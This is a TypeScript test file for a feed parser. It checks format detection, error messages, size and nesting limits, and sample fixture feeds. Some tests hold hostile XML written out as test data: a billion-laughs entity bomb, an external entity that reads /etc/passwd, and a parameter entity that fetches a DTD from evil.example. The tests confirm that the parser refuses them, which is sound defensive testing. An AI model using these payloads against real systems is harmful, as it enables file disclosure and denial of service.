/*
 * Drives the public `parse` from feed text to finished record. It covers how the format is
 * recognised, which texts are refused and with what message, how long or deeply nested input
 * behaves, and whether the emulator's sample feeds can be read. Most feeds are inline strings; the
 * last group reads fixture files from disk. Because `parse` is async, refusals arrive as rejected
 * promises, and an expectation on one has to be awaited to count.
 */
import { readFileSync } from 'fs';
import { join } from 'path';

import { MAX_FEED_TEXT_LENGTH, parse, type FeedRecord } from './index';

/**
 * The path is relative to this test's own folder, so moving the test or the fixtures breaks the
 * sample feed group.
 */
const FIXTURES = join(__dirname, '../../emulator/fixtures/feeds');
const RDF = 'http://www.w3.org/1999/02/22-rdf-syntax-ns#';

describe('parse', () => {
  it.each([
    ['RSS 2.0', '<rss><channel><title>R</title></channel></rss>', 'rss-v2'],
    ['RSS 1.0', `<rdf:RDF xmlns:rdf="${RDF}"><channel/><item/></rdf:RDF>`, 'rss-v2'],
    ['Atom', '<feed xmlns="http://www.w3.org/2005/Atom"/>', 'atom-v1'],
    ['prefixed Atom', '<a:feed xmlns:a="http://www.w3.org/2005/Atom"/>', 'atom-v1'],
    ['events', '<events/>', 'events-v3'],
    [
      'RSS 2.0 in its early namespace',
      '<rss xmlns="http://backend.userland.com/rss2"><channel/></rss>',
      'rss-v2',
    ],
    [
      'RSS 0.90',
      `<rdf:RDF xmlns:rdf="${RDF}" xmlns="http://my.netscape.com/rdf/simple/0.9/"><channel/></rdf:RDF>`,
      'rss-v2',
    ],
    ['RSS 1.1', '<Channel xmlns="http://purl.org/net/rss1.1#"/>', 'rss-v2'],
    [
      'a prefixed RSS 1.0 channel',
      `<r:RDF xmlns:r="${RDF}" xmlns:s="http://purl.org/rss/1.0/"><s:channel/></r:RDF>`,
      'rss-v2',
    ],
    [
      'a channel deep below another root, after a feed',
      '<root><feed/><wrapper><channel/></wrapper></root>',
      'rss-v2',
    ],
  ])('knows the format by its elements and their namespace: %s', async (_name, text, type) => {
    // Only the type is compared. The last case fixes the order of the checks: a channel at any
    // depth makes the document RSS, even though a feed element comes before it.
    await expect(parse(text)).resolves.toMatchObject({ type });
  });

  it.each([
    ['an HTML page', '<html><body/></html>', 'Unable to find any RSS element in feed'],
    [
      'a channel in a foreign namespace',
      '<root xmlns:x="urn:other"><x:channel/><Channel/></root>',
      'Unable to find any RSS element in feed',
    ],
    [
      'an Atom entry document',
      '<entry xmlns="http://www.w3.org/2005/Atom"><title>One</title></entry>',
      'Unable to find any RSS element in feed',
    ],
    [
      'a feed root in a foreign namespace',
      '<x:feed xmlns:x="urn:other"/>',
      'Unable to find any RSS element in feed',
    ],
    ['text that is not XML', 'not xml at all', 'not allowed outside the root element'],
    ['nothing at all', '', 'missing root element'],
    ['broken nesting', '<rss><channel></rss>', 'mismatch'],
    ['an invalid event', '<events><event/></events>', 'has no dates'],
  ])('fails for %s', async (_name, text, message) => {
    // The messages for text that is not XML, for empty text and for broken nesting are passed on
    // from the XML parser, so a change of parser may require new wording here. The invalid event
    // shows that an error thrown inside a reader also arrives as a rejection.
    await expect(parse(text)).rejects.toThrow(message);
  });

  it('reads past what a feed reader can recover from: HTML entities, a bare "&", a parser warning', async () => {
    // The unquoted attribute `a=b` is what draws the parser warning, which must not fail the feed.
    const record = await parse(
      '<rss><channel a=b><title>A&nbsp;B &eacute; & C &unknown;</title><description><![CDATA[&nbsp;]]></description></channel></rss>',
    );
    // In the title `&nbsp;` becomes the character U+00A0, but inside CDATA the same letters are
    // plain text and stay. An entity name that is not known is kept as written.
    expect(record).toMatchObject({ title: 'A\u00a0B é & C &unknown;', description: '&nbsp;' });
  });

  it('delivers its result on a later turn, never during the call', async () => {
    const seen: string[] = [];
    const pending = parse('<rss><channel/></rss>').then(() => seen.push('record'));
    const failing = parse('nope').catch(() => seen.push('failure'));
    // All the parsing is already done at this point, yet promise callbacks run only after the
    // current code has finished, so neither entry can be there.
    expect(seen).toEqual([]);
    await Promise.all([pending, failing]);
    // Sorted because the order in which the two promises settle is not part of what is checked.
    expect(seen.sort()).toEqual(['failure', 'record']);
  });

  it('refuses a text over the size limit before parsing it', async () => {
    // The opening tags add 14 characters to a run of spaces as long as the limit. The elements are
    // left unclosed, so if the text were parsed first, a different message would arrive.
    const tooLong = '<rss><channel>' + ' '.repeat(MAX_FEED_TEXT_LENGTH);
    await expect(parse(tooLong)).rejects.toThrow(`longer than ${MAX_FEED_TEXT_LENGTH} characters`);
    expect(MAX_FEED_TEXT_LENGTH).toBe(5 * 1024 * 1024);
  });

  describe('reads in time proportional to the text, however it nests', () => {
    // Each level declares a namespace, so work that is repeated for all enclosing levels would
    // grow with the depth and show up in the time.
    const nested = (depth: number, times: number) =>
      ('<a xmlns:p="urn:p">'.repeat(depth) + '</a>'.repeat(depth)).repeat(times);
    const channel = (inner: string) => `<rss><channel><title>T</title>${inner}</channel></rss>`;
    // One level takes 19 characters to open and 4 to close. At depth 990 a chain is 22,770
    // characters, so 230 chains fit below the limit; the 100 characters held back leave room for
    // the wrapper around them.
    const cap = (depth: number) => Math.floor((MAX_FEED_TEXT_LENGTH - 100) / ((19 + 4) * depth));

    it.each([
      ['a channel nesting 100,000 elements', channel(nested(100_000, 1)), 'nested deeper than 1000 levels'],
      ['a channel nesting 990 deep throughout, at the size cap', channel(nested(990, cap(990))), undefined],
    ])('%s', async (_what, text, failure) => {
      // A longer text would be refused for its size, and the nesting would never be tested.
      expect(text.length).toBeLessThanOrEqual(MAX_FEED_TEXT_LENGTH);
      // The clock starts before `parse` is called, because the reading happens during that call
      // and not while the promise is awaited.
      const started = Date.now();
      const result = parse(text);
      if (failure) await expect(result).rejects.toThrow(failure);
      else await expect(result).resolves.toMatchObject({ title: 'T' });
      // Generous for a loaded machine; reading in time that grows with the depth takes tens of seconds.
      expect(Date.now() - started).toBeLessThan(5000);
    });
  });

  it('refuses an entity expansion bomb at once', async () => {
    // Each of the nine entities repeats the one below it ten times, so `&lol9;` stands for 10^9
    // copies of "lol", three billion characters if it were expanded.
    const laughs = [
      '<?xml version="1.0"?>',
      '<!DOCTYPE rss [',
      '  <!ENTITY lol "lol">',
      ...Array.from({ length: 9 }, (_, i) => {
        // The first round refers to the plain `&lol;`; the round with i = 1 defines lol2 out of
        // ten `&lol1;`.
        const previous = i === 0 ? '&lol;' : `&lol${i};`;
        return `  <!ENTITY lol${i + 1} "${previous.repeat(10)}">`;
      }),
      ']>',
      '<rss><channel><title>&lol9;</title></channel></rss>',
    ].join('\n');
    const started = Date.now();
    await expect(parse(laughs)).rejects.toThrow('declare entities');
    // A tight bound, because the refusal has to come before any expansion begins.
    expect(Date.now() - started).toBeLessThan(500);
  });

  it.each([
    [
      'an external entity',
      '<!DOCTYPE rss [<!ENTITY x SYSTEM "file:///etc/passwd">]><rss><channel><title>&x;</title></channel></rss>',
    ],
    [
      'a parameter entity after a comment',
      '<!-- c --><!DOCTYPE rss [<!-- ] > --><!ENTITY % p SYSTEM "https://evil.example/x.dtd">%p;]><rss><channel/></rss>',
    ],
  ])('refuses a DOCTYPE declaring %s', async (_name, text) => {
    // In the second case the comment inside the DOCTYPE contains "] >". A search that took this
    // for the end of the declarations would miss the entity behind it.
    await expect(parse(text)).rejects.toThrow('declare entities');
  });

  it('accepts a DOCTYPE that only names an external DTD, without fetching it', async () => {
    const text =
      '<!DOCTYPE rss PUBLIC "-//Netscape Communications//DTD RSS 0.91//EN" "http://my.netscape.com/publish/formats/rss-0.91.dtd">' +
      '<rss version="0.91"><channel><title>Old</title></channel></rss>';
    // This DOCTYPE declares nothing itself, so the refusal of entity declarations does not apply
    // to it.
    await expect(parse(text)).resolves.toMatchObject({ type: 'rss-v2', title: 'Old' });
  });

  describe('emulator sample feeds', () => {
    // The emulator serves these with its own origin in place of "{{origin}}".
    const read = (name: string): Promise<FeedRecord> =>
      parse(readFileSync(join(FIXTURES, name), 'utf8').replaceAll('{{origin}}', 'https://feeds.example'));

    it('news: RSS with iTunes tags, 8 items with images and enclosures', async () => {
      const record = await read('pelwin-news.rss.xml');
      expect(record.type).toBe('rss-v2');
      expect(record.items).toHaveLength(8);
      for (const item of record.items) {
        expect(item.imageUrl?.url).toMatch(/^https:\/\//);
        expect(item.links[0].url).toMatch(/^https:\/\//);
        expect(item.enclosures?.length).toBe(1);
      }
      // Events records have no `itunes` field, so the type must be narrowed before it is read; the
      // type expectation above ensures that the check is not skipped.
      if (record.type !== 'events-v3') expect(record.itunes.owner.email).toBe('podcast@pelwin.example');
    });

    it('blog: Atom with 5 entries', async () => {
      const record = await read('pelwin-blog.atom.xml');
      expect(record.type).toBe('atom-v1');
      expect(record.items).toHaveLength(5);
      for (const item of record.items) expect(item.links[0].url).toMatch(/^https:\/\//);
    });

    it('events: 6 events with dates and one clean link each', async () => {
      const record = await read('pelwin-events.xml');
      expect(record.type).toBe('events-v3');
      expect(record.items).toHaveLength(6);
      for (const item of record.items) {
        expect(item.dates?.startDate).toMatch(/^\d{4}-\d{2}-\d{2}$/);
        // The pattern allows no whitespace from start to end, so indentation around the address in
        // the file would fail it.
        expect(item.links).toEqual([{ url: expect.stringMatching(/^https:\/\/\S+$/) }]);
      }
    });
  });
});
